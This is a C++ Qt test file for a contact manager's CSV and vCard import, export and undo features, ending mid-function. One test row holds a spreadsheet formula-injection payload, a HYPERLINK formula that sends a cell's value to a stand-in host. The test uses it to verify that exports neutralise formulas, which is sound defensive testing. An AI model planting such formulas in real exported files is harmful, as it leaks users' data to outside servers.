/*
 * Drives the import, export and undo code against a test database, then checks both the returned
 * counts and the stored rows. Most tests follow one path: write bytes to a scratch file, let the
 * preview guess the column mapping, run the import with that mapping, and read ContactInfo back
 * with plain SQL. The round-trip tests start at the other end: they store customers, export them,
 * empty the table and import the exported file. The shared state is the test environment, which is
 * replaced before each test function and each data row, so nothing stored by one case reaches the
 * next.
 */
#include "exchange/ColumnGuess.h"
#include "exchange/Exporter.h"
#include "exchange/ImportPlan.h"
#include "exchange/ImportUndo.h"
#include "exchange/Importer.h"

#include "data/PgEngine.h"

#include "support/TestEnvironment.h"

#include <QFile>
#include <QStringEncoder>
#include <QTest>

using namespace bv;
using namespace bv::exchange;
using bv::test::TestEnvironment;

namespace {
// Texts of the expectations below, written as plain literals.
QStringList texts(std::initializer_list<const char*> list) {
    // The literals are decoded as UTF-8, so names such as Umeå compare correctly whatever the
    // system's own encoding is.
    QStringList out;
    for (const char* t : list)
        out << QString::fromUtf8(t);
    return out;
}
} // namespace

// The data tables below carry both enums as column types, which go through Qt's metatype system in
// addColumn and QFETCH.
Q_DECLARE_METATYPE(bv::exchange::DuplicateChoice)
Q_DECLARE_METATYPE(bv::exchange::ExportFormat)

// Imports into the customers on a real database (file and server engine), read back directly after each
// step: repeated imports, the choices for customers already stored, cancel, undo, and export read back in.
class TestImporter : public QObject {
    Q_OBJECT
private slots:
    // Qt Test runs init and cleanup around each data row, not just once per test function. A test
    // may therefore count all of ContactInfo without allowing for earlier rows.
    void init();
    void cleanup();
    void importTwiceAddsNothing_data();
    void importTwiceAddsNothing();
    void duplicateChoices_data();
    void duplicateChoices();
    void rowsOfTheFileMeetEachOther_data();
    void rowsOfTheFileMeetEachOther();
    void cancelHalfwayLeavesDatabaseAsBefore();
    void undoRemovesAddedAndRestoresChanged();
    void undoLeavesWhatChangedSince();
    void exportReimportsToSameRecords_data();
    void exportReimportsToSameRecords();
    void exportsNotesWithCustomerName();
    void exportedFileIsPrivate();
    void problemRowsAreListedAndPassedOver();
    void previewReadsTheStartOfAFileOnly();
    void exportGuardsFormulasAndImportsThemBack_data();
    void exportGuardsFormulasAndImportsThemBack();
    void importRefusesAFileBeyondItsLimits();
    void serverImportCancelsNothing_data();
    void serverImportCancelsNothing();
    void rowsWithoutPhoneOrEmail_data();
    void rowsWithoutPhoneOrEmail();
    void overwriteKeepsWhatEmptyCellsLeave();
    void mappingGuesses_data();
    void mappingGuesses();
    void valuesWithoutAFieldAreListed_data();
    void valuesWithoutAFieldAreListed();
    void headerAfterLinesBeforeIt_data();
    void headerAfterLinesBeforeIt();
    void roundTripKeepsEveryCharacter_data();
    void roundTripKeepsEveryCharacter();

private:
    QString writeFile(const QString& name, const QByteArray& bytes) const;
    ImportOutcome importFile(const QString& path, DuplicateChoice choice = DuplicateChoice::Skip,
                             const std::function<void(qint64, qint64)>& progress = {},
                             const std::atomic<bool>* cancel = nullptr) const;
    QStringList customers() const;

    std::unique_ptr<TestEnvironment> m_env;
};

// Assigning the new environment would also drop one still held, but cleanup has normally released
// it already.
void TestImporter::init() {
    m_env = std::make_unique<TestEnvironment>();
}

void TestImporter::cleanup() {
    m_env.reset();
}

// This helper returns a value, so it can't use QVERIFY, which expands to a plain return; qFatal
// stops the whole run instead. The QFile is closed when the function returns, so the bytes are on
// disk before a caller opens the path.
QString TestImporter::writeFile(const QString& name, const QByteArray& bytes) const {
    const QString path = m_env->scratchFolder() + QLatin1Char('/') + name;
    QFile file(path);
    if (!file.open(QIODevice::WriteOnly) || file.write(bytes) != bytes.size())
        qFatal("cannot write the test file");
    return path;
}

// Takes the preview's guessed mapping as it stands, as a user would who accepts it unchanged. The
// source options stay at their defaults in both the preview and the request; a test that needs a
// chosen header line has to build its own request.
ImportOutcome TestImporter::importFile(const QString& path, DuplicateChoice choice,
                                       const std::function<void(qint64, qint64)>& progress,
                                       const std::atomic<bool>* cancel) const {
    ImportPreview preview;
    QString error;
    if (!previewFile(path, {}, 5, preview, error))
        qFatal("cannot preview the test file");
    ImportRequest request{path, {}, preview.mapping, choice};
    return Importer::run(m_env->connectionSettings(), request, progress, cancel);
}

// Gives one text per customer, with the columns joined by "|". The ID serves as the last sort key
// but is not selected, so a customer deleted and imported again under a new ID still compares
// equal to its earlier self.
QStringList TestImporter::customers() const {
    return m_env->rows(Statement("SELECT FirstName, LastName, Phone1, Phone2, Phone3, Phone4, Company, SiteF, "
                                 "Email1f, Email2f, Address1, Address2, City, State, ZipCodesF, Country, NoteF, "
                                 "Memof FROM ContactInfo ORDER BY FirstName, LastName, Phone1, Email1f, ID"));
}

// The number is of customers stored, not of records read. In the last row five records give four
// customers: "müller,straße" meets "Müller,Straße", while "STRASSE" stays apart because ß and SS
// are different letters to the comparison, and "emile" stays apart from "Émile" by its accent.
void TestImporter::importTwiceAddsNothing_data() {
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<int>("added");

    // The literal is split after "\xBF" and after "\xAD" on purpose: a hex escape takes in all hex
    // digits that follow, so the "F" of "First" and the "a" of "García" would otherwise become
    // part of the escape.
    QTest::newRow("CSV, comma, UTF-8 with byte order mark")
        << QByteArray("\xEF\xBB\xBF"
                      "First Name,Last Name,E-mail Address,Business Phone,Company\r\n"
                      "Jos\xC3\xA9,Garc\xC3\xAD"
                      "a,jose@example.es,+34 91 555,\"Acme, S.A.\"\r\n"
                      "Ann,Lee,ann@example.com,,\"Quote \"\"Q\"\"\"\r\n")
        << 2;
    // The encoder writes no byte order mark by default, so the row puts FF FE in front by hand.
    QStringEncoder utf16(QStringConverter::Utf16LE);
    QTest::newRow("CSV, UTF-16 LE, tabs")
        << QByteArray("\xFF\xFE", 2) +
               QByteArray(utf16.encode(
                   QStringLiteral("Given Name\tFamily Name\tMobile Phone\r\nZoë\tÅberg\t070\r\nPer\tOla\t071\r\n"
                                  "Kim\tHo\t072\r\n")))
        << 3;
    // 0xFC and 0xF6 are ü and ö in Windows-1252 and do not form valid UTF-8 here, so the encoding
    // has to be found from the bytes. The separator and the German headers have to be recognised
    // as well.
    QTest::newRow("CSV, Windows-1252, semicolons")
        << QByteArray("Vorname;Nachname;Ort\r\nJ\xFCrgen;M\xFCller;K\xF6ln\r\n") << 1;
    // The two cards differ in version, so the version holds for a card and not for the file. In
    // the first, "=C3=85berg" decodes to "Åberg": quoted-printable takes exactly two hex digits
    // after each equals sign, and the "b" stays text.
    QTest::newRow("vCard 2.1 with quoted-printable")
        << QByteArray("BEGIN:VCARD\r\nVERSION:2.1\r\nN;CHARSET=UTF-8;ENCODING=QUOTED-PRINTABLE:=C3=85berg;J=C3=B6rg\r\n"
                      "TEL;CELL:070\r\nEND:VCARD\r\nBEGIN:VCARD\r\nVERSION:3.0\r\nN:Smith;John\r\nEND:VCARD\r\n")
        << 2;
    // Equal as the unique index compares: case does not count, accents do.
    QTest::newRow("rows equal without regard to case")
        << QByteArray("First Name,Last Name,Phone\r\nMüller,Straße,1\r\nMÜLLER,STRASSE,1\r\nmüller,straße,1\r\n"
                      "Émile,Zola,1\r\nemile,zola,1\r\n")
        << 4;
}

// The second run goes through preview, mapping and import again from the same bytes. Comparing the
// full rows, not just the counts, also catches a second run that rewrites a stored value.
void TestImporter::importTwiceAddsNothing() {
    QFETCH(QByteArray, file);
    QFETCH(int, added);
    const QString path = writeFile(QStringLiteral("customers.file"), file);

    const ImportOutcome first = importFile(path);
    QCOMPARE(first.added, qint64(added));
    QCOMPARE(first.problems, qint64(0));
    const QStringList stored = customers();
    QCOMPARE(stored.size(), added);

    const ImportOutcome second = importFile(path);
    QCOMPARE(second.added, qint64(0));
    QCOMPARE(second.updated, qint64(0));
    QCOMPARE(customers(), stored);
}

// The expected text is what the one stored customer looks like afterwards, in the column order of
// the query at the end of the test. The literals given with << become QStrings, the type of that
// column.
void TestImporter::duplicateChoices_data() {
    QTest::addColumn<DuplicateChoice>("choice");
    QTest::addColumn<QString>("expected"); // first name, company, city, memo of the stored customer after
    QTest::addColumn<int>("updated");

    // Skip leaves all stored values alone, even the empty company for which the file has a value.
    QTest::newRow("skip") << DuplicateChoice::Skip << "John||Oldtown|old memo" << 0;
    // Company is the one empty field for which the file has a value, so it becomes "Acme"; "John"
    // and "Oldtown" stay although the file says "JOHN" and "Newtown".
    QTest::newRow("update empty fields only") << DuplicateChoice::FillEmpty << "John|Acme|Oldtown|old memo" << 1;
    // The file's empty memo cell leaves the stored memo.
    QTest::newRow("overwrite") << DuplicateChoice::Overwrite << "JOHN|Acme|Newtown|old memo" << 1;
}

// The file's row differs from the stored customer in the case of its name and e-mail, and still
// has to be taken for the same one. Under each choice it must neither add a second customer nor
// give the first a new ID.
void TestImporter::duplicateChoices() {
    QFETCH(DuplicateChoice, choice);
    QFETCH(QString, expected);
    QFETCH(int, updated);
    const qint64 id = m_env->addCustomer(QStringLiteral("John"), QStringLiteral("Smith"), QStringLiteral("555"),
                                         QStringLiteral("j@x.example"), QStringLiteral("Oldtown"));
    // The memo is set so that the file's empty Memo cell has something it could wrongly erase.
    m_env->execute(
        Statement("UPDATE ContactInfo SET Memof = ? WHERE ID = ?").bind(QStringLiteral("old memo")).bind(id));
    const QString path = writeFile(QStringLiteral("same.csv"), "First Name,Last Name,Phone,Email,Company,City,Memo\r\n"
                                                               "JOHN,smith,555,J@X.EXAMPLE,Acme,Newtown,\r\n");
    const ImportOutcome outcome = importFile(path, choice);
    QCOMPARE(outcome.added, qint64(0));
    QCOMPARE(outcome.updated, qint64(updated));
    // The count comes before the lookup by ID: a duplicate added beside an untouched John would
    // not show in a query for his ID alone.
    QCOMPARE(m_env->scalar(Statement("SELECT count(*) FROM ContactInfo")), QStringLiteral("1"));
    QCOMPARE(m_env->rows(Statement("SELECT FirstName, Company, City, Memof FROM ContactInfo WHERE ID = ?").bind(id)),
             QStringList{expected});
}

// Rows that meet a customer an earlier row of the same file added or changed: each sees what the rows before it
// stored, as if the rows went in one at a time.
void TestImporter::rowsOfTheFileMeetEachOther_data() {
    // John Smith, stored by the test itself before the import, appears in each expected list, even
    // where the file does not mention him.
    QTest::addColumn<DuplicateChoice>("choice");
    QTest::addColumn<QByteArray>("rows");      // after the header First Name,Last Name,Phone,Email,Company,City
    QTest::addColumn<QStringList>("expected"); // first, last name, e-mail, company, city of every customer
    QTest::addColumn<int>("added");
    QTest::addColumn<int>("updated");
    QTest::addColumn<int>("unchanged");

    // The second row changes names, e-mail and city of the customer the first row added, and its
    // empty company leaves "Acme". The result is one added and none updated: a change to a
    // customer that this same import added is not counted as an update.
    QTest::newRow("one customer twice, overwrite")
        << DuplicateChoice::Overwrite
        << QByteArray("Ann,Lee,1,a@x.example,Acme,Oldtown\r\nANN,lee,1,A@X.EXAMPLE,,Newtown\r\n")
        << QStringList{"ANN|lee|A@X.EXAMPLE|Acme|Newtown", "John|Smith|j@x.example||"} << 1 << 0 << 0;
    // The second row finds the company the first one filled in, and fills the city alone.
    QTest::newRow("a stored customer met twice, fill empty")
        << DuplicateChoice::FillEmpty
        << QByteArray("John,Smith,555,j@x.example,Acme,\r\nJohn,Smith,555,j@x.example,Other,Newtown\r\n")
        << QStringList{"John|Smith|j@x.example|Acme|Newtown"} << 0 << 2 << 0;
    // Without phone and e-mail the two rows still match, because all their values are equal. The
    // second one counts as unchanged.
    QTest::newRow("the same row without phone or e-mail twice")
        << DuplicateChoice::Skip << QByteArray("Bo,Ek,,,Ek Ltd,Umeå\r\nBo,Ek,,,Ek Ltd,Umeå\r\n")
        << QStringList{"Bo|Ek||Ek Ltd|Umeå", "John|Smith|j@x.example||"} << 1 << 0 << 1;
    // The server takes a batch's values as arrays: no text may read as a null, an element's end or a quote.
    QTest::newRow("texts that an array's markup is made of")
        << DuplicateChoice::Skip
        << QByteArray("NULL,\"{a,b}\",1,\"q\"\"\\@x.example\",,\"\\\"\r\nNULL,\"{a,b}\",1,\"Q\"\"\\@X.example\",,\r\n")
        << QStringList{"John|Smith|j@x.example||", "NULL|{a,b}|q\"\\@x.example||\\"} << 1 << 0 << 1;
}

// In the last data row the CSV cell "q""\@x.example" stands for the text q"\@x.example, and the
// city is a single backslash. The second record differs in the case of the e-mail and has no city,
// so it has to meet the first and count as unchanged.
void TestImporter::rowsOfTheFileMeetEachOther() {
    QFETCH(DuplicateChoice, choice);
    QFETCH(QByteArray, rows);
    QFETCH(QStringList, expected);
    QFETCH(int, added);
    QFETCH(int, updated);
    QFETCH(int, unchanged);
    m_env->addCustomer(QStringLiteral("John"), QStringLiteral("Smith"), QStringLiteral("555"),
                       QStringLiteral("j@x.example"));
    const QString path =
        writeFile(QStringLiteral("meet.csv"), "First Name,Last Name,Phone,Email,Company,City\r\n" + rows);
    // The whole file goes through one import. Were the rows matched just against what was stored
    // before it began, a repeated new customer would come out as two.
    const ImportOutcome outcome = importFile(path, choice);
    QCOMPARE(outcome.added, qint64(added));
    QCOMPARE(outcome.updated, qint64(updated));
    QCOMPARE(outcome.unchanged, qint64(unchanged));
    QCOMPARE(outcome.problems, qint64(0));
    // Sorting by name instead of ID lets the expected lists stand in name order, so John comes
    // after the customers from the file whose names sort before his.
    QCOMPARE(m_env->rows(Statement("SELECT FirstName, LastName, Email1f, Company, City FROM ContactInfo ORDER BY "
                                   "FirstName, LastName")),
             expected);
}

// A cancelled import must leave neither rows nor a trace that undo could pick up. The customer
// stored beforehand shows that the rollback reaches no further back than the import itself.
void TestImporter::cancelHalfwayLeavesDatabaseAsBefore() {
    m_env->addCustomer(QStringLiteral("Kept"), QStringLiteral("Before"), QStringLiteral("1"));
    const QStringList before = customers();
    QByteArray file("First Name,Last Name,Phone\r\n");
    // The file has to be long enough for a progress report at or past the half to arrive while the
    // import is still running; otherwise the flag would be set too late to cancel anything.
    for (int i = 0; i < 20000; ++i)
        file += "Name" + QByteArray::number(i) + ",Family" + QByteArray::number(i) + ",555-" + QByteArray::number(i) +
                "\r\n";
    const QString path = writeFile(QStringLiteral("big.csv"), file);
    std::atomic<bool> cancel{false};
    int reports = 0;
    const ImportOutcome outcome = importFile(
        path, DuplicateChoice::Skip,
        [&](qint64 done, qint64 total) {
            ++reports;
            // The test compares done with total and so does not depend on the unit they are
            // counted in: with a total of 1000 the flag is set at the first report of 500 or more.
            // Once set, it stays set.
            if (done * 2 >= total)
                cancel = true;
        },
        &cancel);
    QVERIFY(outcome.cancelled);
    QVERIFY(reports > 0);
    QCOMPARE(customers(), before);
    // The state is NothingToUndo and not AlreadyUndone: a cancelled import does not count as an
    // import that was made.
    QCOMPARE(undoLastImport(m_env->connectionSettings()).state, UndoOutcome::State::NothingToUndo);
}

// The import both changes a stored customer and adds new ones, since undo handles the two
// differently: added customers are removed, changed ones get their earlier values back.
void TestImporter::undoRemovesAddedAndRestoresChanged() {
    const qint64 id = m_env->addCustomer(QStringLiteral("John"), QStringLiteral("Smith"), QStringLiteral("555"),
                                         QStringLiteral("j@x.example"));
    const QStringList before = customers();
    const QString path = writeFile(QStringLiteral("u.csv"), "First Name,Last Name,Phone,Email,Company\r\n"
                                                            "john,SMITH,555,j@x.example,Acme\r\n"
                                                            "Ann,Lee,1,,Lee Ltd\r\n"
                                                            "Bo,Ek,2,,\r\n");
    // "john,SMITH" matches the stored John Smith, and with FillEmpty just his company is filled
    // in. That makes one updated and two added.
    const ImportOutcome outcome = importFile(path, DuplicateChoice::FillEmpty);
    QCOMPARE(outcome.added, qint64(2));
    QCOMPARE(outcome.updated, qint64(1));
    QCOMPARE(m_env->scalar(Statement("SELECT Company FROM ContactInfo WHERE ID = ?").bind(id)), QStringLiteral("Acme"));

    const UndoOutcome undo = undoLastImport(m_env->connectionSettings());
    QCOMPARE(undo.state, UndoOutcome::State::Undone);
    // The undo reports the bare file name, without the scratch folder it was imported from.
    QCOMPARE(undo.fileName, QStringLiteral("u.csv"));
    QCOMPARE(undo.removed, qint64(2));
    QCOMPARE(undo.restored, qint64(1));
    QCOMPARE(undo.left, QStringList());
    // The full comparison covers the restored company as well as the removed rows, so John has to
    // have an empty company again.
    QCOMPARE(customers(), before);
    // A second undo must do nothing and say so with a state of its own; it does not go on to some
    // earlier import.
    QCOMPARE(undoLastImport(m_env->connectionSettings()).state, UndoOutcome::State::AlreadyUndone);
}

// Of the four customers the import touched, three are changed afterwards, each in another way: a
// field edited on an added one, a note attached to an added one, and the imported field itself
// edited on an updated one. Undo may take back just the fourth.
void TestImporter::undoLeavesWhatChangedSince() {
    const qint64 id = m_env->addCustomer(QStringLiteral("John"), QStringLiteral("Smith"), QStringLiteral("555"));
    const QString path = writeFile(QStringLiteral("u.csv"), "First Name,Last Name,Phone,Company\r\n"
                                                            "John,Smith,555,Acme\r\n"
                                                            "Edited,Later,1,\r\n"
                                                            "Noted,Later,2,\r\n"
                                                            "Untouched,Later,3,\r\n");
    QCOMPARE(importFile(path, DuplicateChoice::Overwrite).added, qint64(3));
    // Another desktop edits after the import.
    m_env->execute(Statement("UPDATE ContactInfo SET City = ? WHERE FirstName = ?")
                       .bind(QStringLiteral("Paris"))
                       .bind(QStringLiteral("Edited")));
    // The import assigned this ID, so it has to be looked up before the note can be attached.
    const qint64 noted =
        m_env->scalar(Statement("SELECT ID FROM ContactInfo WHERE FirstName = ?").bind(QStringLiteral("Noted")))
            .toLongLong();
    // The note changes nothing in the customer's own row, yet it must keep the customer from being
    // removed.
    m_env->addNote(noted, QStringLiteral("Call"));
    m_env->execute(Statement("UPDATE ContactInfo SET Company = ? WHERE ID = ?").bind(QStringLiteral("Other")).bind(id));

    const UndoOutcome undo = undoLastImport(m_env->connectionSettings());
    QCOMPARE(undo.removed, qint64(1));
    QCOMPARE(undo.restored, qint64(0));
    // Three are left: Edited, Noted and John. For John the message names the field, because what
    // can't be restored is a value and not a whole customer.
    QCOMPARE(undo.left.size(), 3);
    QVERIFY2(undo.left.filter(QStringLiteral("Edited Later")).size() == 1,
             qPrintable(undo.left.join(QLatin1Char('\n'))));
    QVERIFY2(undo.left.filter(QStringLiteral("Noted Later")).size() == 1,
             qPrintable(undo.left.join(QLatin1Char('\n'))));
    QVERIFY2(undo.left.filter(QStringLiteral("Company was changed since")).size() == 1,
             qPrintable(undo.left.join(QLatin1Char('\n'))));
    // John keeps "Other", the later edit, and gets back neither "Acme" from the import nor the
    // empty company from before it.
    QCOMPARE(m_env->rows(Statement("SELECT FirstName, City, Company FROM ContactInfo ORDER BY ID")),
             (texts({"John||Other", "Edited|Paris|", "Noted||"})));
}

void TestImporter::exportReimportsToSameRecords_data() {
    QTest::addColumn<ExportFormat>("format");
    QTest::newRow("CSV") << ExportFormat::Csv;
    QTest::newRow("vCard 4.0") << ExportFormat::VCard;
}

// The three customers cover different risks: texts full of the characters that CSV or vCard must
// quote or escape, one customer with nearly all fields filled, and one with nothing but an e-mail
// address.
void TestImporter::exportReimportsToSameRecords() {
    QFETCH(ExportFormat, format);
    m_env->addCustomer(QStringLiteral("O'Neil, Jr."), QStringLiteral("Núñez; \"Q\""), QStringLiteral("+1 (555) 010"),
                       QStringLiteral("o@x.example"), QStringLiteral("Back\\slash"));
    m_env->addCustomer(QStringLiteral("Émile"), QStringLiteral("Zola"));
    m_env->addCustomer(QString(), QString(), QString(), QStringLiteral("only@mail.example"));
    // Fills the remaining fields of Émile. The long note uses letters of two bytes each in UTF-8,
    // so a vCard line folded by bytes could break in the middle of a letter, and its line break
    // has to survive too.
    m_env->execute(Statement("UPDATE ContactInfo SET Phone2 = ?, Phone3 = ?, Phone4 = ?, Company = ?, SiteF = ?, "
                             "Email2f = ?, Address1 = ?, Address2 = ?, State = ?, ZipCodesF = ?, Country = ?, "
                             "NoteF = ?, Memof = ? WHERE FirstName = ?")
                       .bind(QStringLiteral("2"))
                       .bind(QStringLiteral("3"))
                       .bind(QStringLiteral("4"))
                       .bind(QStringLiteral("Acme, Inc."))
                       .bind(QStringLiteral("https://acme.example/a;b"))
                       .bind(QStringLiteral("two@x.example"))
                       .bind(QStringLiteral("1 Main St"))
                       .bind(QStringLiteral("Suite 5"))
                       .bind(QStringLiteral("IL"))
                       .bind(QStringLiteral("62701"))
                       .bind(QStringLiteral("USA"))
                       .bind(QStringLiteral("Line one\nline two, with a very long text that makes the vCard line fold "
                                            "more than once: ÅÄÖ åäö ÅÄÖ åäö ÅÄÖ åäö ÅÄÖ åäö ÅÄÖ åäö ÅÄÖ åäö"))
                       .bind(QStringLiteral("memo"))
                       .bind(QStringLiteral("Émile")));
    const QStringList before = customers();
    // Both formats are written under the same name, so the import has to tell CSV from vCard by
    // the content.
    const QString path = m_env->scratchFolder() + QStringLiteral("/export.out");
    QCOMPARE(exportAll(m_env->connectionSettings(), ExportKind::Customers, format, path), qint64(3));
    // With the table emptied, the import has to add all three from the file alone. Had they
    // stayed, Skip would match them and the final comparison would pass whatever the file held.
    m_env->execute(Statement("DELETE FROM ContactInfo"));

    const ImportOutcome outcome = importFile(path);
    QCOMPARE(outcome.added, qint64(3));
    QCOMPARE(outcome.problems, qint64(0));
    QCOMPARE(customers(), before);
}

void TestImporter::exportsNotesWithCustomerName() {
    const qint64 id = m_env->addCustomer(QStringLiteral("Ann"), QStringLiteral("Lee"));
    m_env->addNote(id, QStringLiteral("Call"), QStringLiteral("Line 1\nLine 2"));
    // Customer 0 means the note belongs to nobody. It must still be exported, with empty name
    // columns, which is why two notes are expected and not one.
    m_env->addNote(0, QStringLiteral("Loose"));
    const QString path = m_env->scratchFolder() + QStringLiteral("/notes.csv");
    QCOMPARE(exportAll(m_env->connectionSettings(), ExportKind::Notes, ExportFormat::Csv, path), qint64(2));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    // The file is read with the program's own reader, because the first note's description
    // contains a line break and splitting the file at line ends would cut that record in two.
    CsvReader reader(&file);
    SourceRow row;
    QVERIFY(reader.next(row));
    // The reader hands out the header as an ordinary first record, so it is compared like one.
    QCOMPARE(row.values, (texts({"Name", "Description", "Misc", "Source", "Modified", "Customer First Name",
                                 "Customer Last Name"})));
    QVERIFY(reader.next(row));
    QCOMPARE(row.values.mid(0, 2), (texts({"Call", "Line 1\nLine 2"})));
    QCOMPARE(row.values.mid(5), (texts({"Ann", "Lee"})));
    QVERIFY(reader.next(row));
    QCOMPARE(row.values.mid(5), (texts({"", ""})));
}

// The target exists beforehand and is readable by everyone. Exporting over it must not keep those
// permissions, since the new content is customer data.
void TestImporter::exportedFileIsPrivate() {
    m_env->addCustomer(QStringLiteral("Ann"), QStringLiteral("Lee"));
    const QString path = writeFile(QStringLiteral("open.csv"), "old");
    QVERIFY(QFile::setPermissions(path, QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ReadGroup |
                                            QFileDevice::ReadOther));
    for (ExportFormat format : {ExportFormat::Csv, ExportFormat::VCard}) {
        exportAll(m_env->connectionSettings(), ExportKind::Customers, format, path);
        // Qt reports the rights of the current user beside those of the owner. The User bits are
        // masked out so that the comparison is about owner, group and others alone.
        QCOMPARE(QFile::permissions(path) & ~(QFileDevice::ReadUser | QFileDevice::WriteUser | QFileDevice::ExeUser),
                 QFileDevice::ReadOwner | QFileDevice::WriteOwner);
        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        const QByteArray bytes = file.readAll();
        // The family name shows that the old content was really replaced; without this check an
        // empty file would satisfy the next line.
        QVERIFY(bytes.contains("Lee"));
        QVERIFY(!bytes.contains(TestEnvironment::password().toUtf8()));
    }
}

void TestImporter::problemRowsAreListedAndPassedOver() {
    // The length is given because the text contains a NUL, at which a QByteArray made from a plain
    // literal would end. The lines add up to 22 + 10 + 17 + 3 + 12 + 11 + 13 = 88 bytes; change
    // the text and this number has to change with it.
    const QString path = writeFile(QStringLiteral("bad.csv"), QByteArray("First Name,Last Name\r\n"
                                                                         "Good,Row\r\n"
                                                                         "Too,Many,Values\r\n"
                                                                         ",\r\n"
                                                                         "Nul\0Char,X\r\n"
                                                                         "Also,Good\r\n"
                                                                         "\"Open,quote\r\n",
                                                                         88));
    ImportPreview preview;
    QString error;
    QVERIFY(previewFile(path, {}, 20, preview, error));
    QList<RowProblem> problems;
    const ScanOutcome scan = scanProblems(path, {}, preview.mapping, [&](const RowProblem& p) { problems << p; });
    // Six rows: all lines after the header, the problem rows included.
    QCOMPARE(scan.rows, qint64(6));
    QVERIFY(scan.refusal.isEmpty());
    QList<qint64> lines;
    for (const RowProblem& p : problems)
        lines << p.line;
    QCOMPARE(lines, (QList<qint64>{3, 4, 5, 7}));
    QVERIFY(problems[0].reason.contains(QStringLiteral("3 values")));
    QVERIFY(problems[2].reason.contains(QStringLiteral("NUL")));
    QVERIFY(problems[3].reason.contains(QStringLiteral("not closed")));

    // The import has to agree with the scan: the same four rows are passed over, and the good rows
    // before and between them are still stored.
    const ImportOutcome outcome = importFile(path);
    QCOMPARE(outcome.added, qint64(2));
    QCOMPARE(outcome.problems, qint64(4));
    QCOMPARE(m_env->rows(Statement("SELECT FirstName FROM ContactInfo ORDER BY ID")), (texts({"Good", "Also"})));
}

void TestImporter::previewReadsTheStartOfAFileOnly() {
    // A quote opened in the first record and never closed: only the import reads the file whole.
    QByteArray file("First Name,Note\r\nAnn,\"");
    // Eight MiB inside an open quote make a single record that runs to the end of the file.
    file += QByteArray(8 << 20, 'x');
    const QString path = writeFile(QStringLiteral("open.csv"), file);
    ImportPreview preview;
    QString error;
    QVERIFY(previewFile(path, {}, 20, preview, error));
    QCOMPARE(preview.rows.size(), 1);
    QVERIFY(!preview.rows.first().problem.isEmpty());
    // The row is shown with its problem and with as much of the value as was read. The bound is 4
    // MiB, half the size of the filling, so a preview that reads on to the end fails clearly.
    QVERIFY2(preview.rows.first().values.at(1).size() < (4 << 20), "the preview read the whole file");
}

// A spreadsheet takes a cell that starts with such a character for a formula, so the export puts
// an apostrophe in front and the import takes it off again.
void TestImporter::exportGuardsFormulasAndImportsThemBack_data() {
    QTest::addColumn<QString>("text");
    QTest::addColumn<QByteArray>("written"); // the cell as the exported file holds it
    QTest::newRow("a formula that calls out") << "=HYPERLINK(\"http://x/?\"&B2,\"click\")"
                                              << QByteArray("\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"click\"\")\"");
    QTest::newRow("a phone number with its plus") << "+49 30 1234" << QByteArray("\"'+49 30 1234\"");
    QTest::newRow("a minus first") << "-Ann" << QByteArray("\"'-Ann\"");
    QTest::newRow("an at sign first") << "@home" << QByteArray("\"'@home\"");
    QTest::newRow("a tab first") << "\tAnn" << QByteArray("\"'\tAnn\"");
    // A text that already looks guarded gets a second apostrophe. Otherwise the import would strip
    // the user's own one and return "=Ann" in place of "'=Ann".
    QTest::newRow("a quote before a formula") << "'=Ann" << QByteArray("\"''=Ann\"");
    // No formula character follows the apostrophe, so the text is written as it is, without
    // quotes, and the import must leave it alone.
    QTest::newRow("a quote before text") << "'Ann" << QByteArray("'Ann");
}

// The text is stored both as first name and as phone 1, so the guard is checked in two columns of
// the same line.
void TestImporter::exportGuardsFormulasAndImportsThemBack() {
    QFETCH(QString, text);
    QFETCH(QByteArray, written);
    m_env->addCustomer(text, QStringLiteral("Lee"), text, QStringLiteral("ann@x.example"));
    const QStringList before = customers();
    const QString path = m_env->scratchFolder() + QStringLiteral("/export.csv");
    QCOMPARE(exportAll(m_env->connectionSettings(), ExportKind::Customers, ExportFormat::Csv, path), qint64(1));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    const QList<QByteArray> lines = file.readAll().split('\n');
    // Index 1 is the first record after the header. For "-Ann" the line must begin with
    // "'-Ann",Lee,"'-Ann", with the double quotes included. Splitting at line feeds works because
    // none of the texts contains one, and value() gives an empty array if the line is absent.
    QVERIFY2(lines.value(1).startsWith(QByteArray(written + ",Lee," + written + ',')), lines.value(1).constData());
    m_env->execute(Statement("DELETE FROM ContactInfo"));

    const ImportOutcome outcome = importFile(path);
    QCOMPARE(outcome.added, qint64(1));
    QCOMPARE(customers(), before);
}

void TestImporter::importRefusesAFileBeyondItsLimits() {
    const QString path = writeFile(QStringLiteral("wide.csv"), "First Name,Last Name\r\nAnn,Lee\r\n" +
                                                                   QByteArray("x,").repeated(1000) + "x\r\nBo,Ek\r\n");
    try {
        importFile(path);
        QFAIL("the file was imported");
    } catch (const ImportError& error) {
        QCOMPARE(error.reason(), QStringLiteral("The record on line 3 has more than 1,000 columns; a file to import "
                                                "may have at most 1,000."));
    }
    QCOMPARE(m_env->scalar(Statement("SELECT count(*) FROM ContactInfo")), QStringLiteral("0"));
}

void TestImporter::serverImportCancelsNothing_data() {
    QTest::addColumn<DuplicateChoice>("choice");
    QTest::addColumn<bool>("storedBefore");
    QTest::addColumn<qint64>("added");
    QTest::addColumn<qint64>("updated");
    QTest::newRow("new customers") << DuplicateChoice::Skip << false << qint64(60) << qint64(0);
    // The customers are stored without a city, so FillEmpty has exactly one field to fill in each
    // and all 60 count as updated.
    QTest::newRow("customers already stored, empty fields filled")
        << DuplicateChoice::FillEmpty << true << qint64(0) << qint64(60);
}

// Each row of an import reads a short result (the new customer's ID, the stored customer it matches). Each is
// read to its end: a cancel request would open a new connection to the server for every row.
void TestImporter::serverImportCancelsNothing() {
    QFETCH(DuplicateChoice, choice);
    QFETCH(bool, storedBefore);
    QFETCH(qint64, added);
    QFETCH(qint64, updated);
    // QSKIP leaves the function, so nothing below runs on the file engine.
    if (!TestEnvironment::isServer())
        QSKIP("the file engine has no cancel requests");
    QByteArray file("First Name,Last Name,Phone,City\r\n");
    for (int i = 0; i < 60; ++i) {
        // Phone numbers run from 555-1000 to 555-1059 and have to be built the same way here and
        // in addCustomer, or the rows would not match and would be added instead of updated.
        file += "Given" + QByteArray::number(i) + ",Family,555-" + QByteArray::number(1000 + i) + ",Springfield\r\n";
        if (storedBefore)
            m_env->addCustomer(QStringLiteral("Given%1").arg(i), QStringLiteral("Family"),
